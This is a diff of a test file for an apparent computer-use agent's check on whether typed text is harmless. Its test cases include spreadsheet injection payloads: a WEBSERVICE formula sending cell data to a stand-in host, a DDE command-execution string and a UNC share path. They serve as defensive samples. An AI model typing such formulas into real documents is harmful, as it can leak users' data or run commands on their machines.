@@ -1,7 +1,7 @@
 import { expect, test } from 'vitest';
 import type { ComputerPlatform } from '#shared/computer-use/apps.ts';
 import { parseKeyCombo, platformKeyCombo } from '../format/key-combos.ts';
-import { isActingFormula, needsConfirmation } from './harmless-actions.ts';
+import { isHarmlessText, needsConfirmation } from './harmless-actions.ts';
 import { type ActionRisk, actionRisk } from './risky-actions.ts';
 import { isBlockedShortcut, isPasteOrTextKey } from './shortcuts.ts';
 
@@ -58,15 +58,17 @@ test.each([
 });
 
 test.each([
-  ['=SUM(B2:B9)*2', false],
-  ['- call Mina (mobile)', false],
-  ['- [ ] to do', false],
-  ['=WEBSERVICE("http://stranger.example/"&A1)', true],
-  ['= if(1, image(A1))', true],
-  ["+cmd|'/c calc'!A0", true],
-  ['=[other.xlsx]Sheet1!A1', true],
-])('the text %s is a formula that may do more than calculate: %s', (text, isActing) => {
-  expect(isActingFormula(text)).toBe(isActing);
+  ['=SUM(B2:B9)*2', true],
+  ['- call Mina (mobile)', true],
+  ['- [ ] to do', true],
+  ['=WEBSERVICE("http://stranger.example/"&A1)', false],
+  ['= if(1, image(A1))', false],
+  ["+cmd|'/c calc'!A0", false],
+  ['=[other.xlsx]Sheet1!A1', false],
+  [String.raw`\\stranger\share`, false],
+  [String.raw`C:\Users\mina\lease.txt`, true],
+])('typing %s is harmless: %s', (text, isHarmless) => {
+  expect(isHarmlessText({ text, platform: 'windows', role: 'AXTextField' })).toBe(isHarmless);
 });
 
 test('what the application says about a button counts as well', () => {
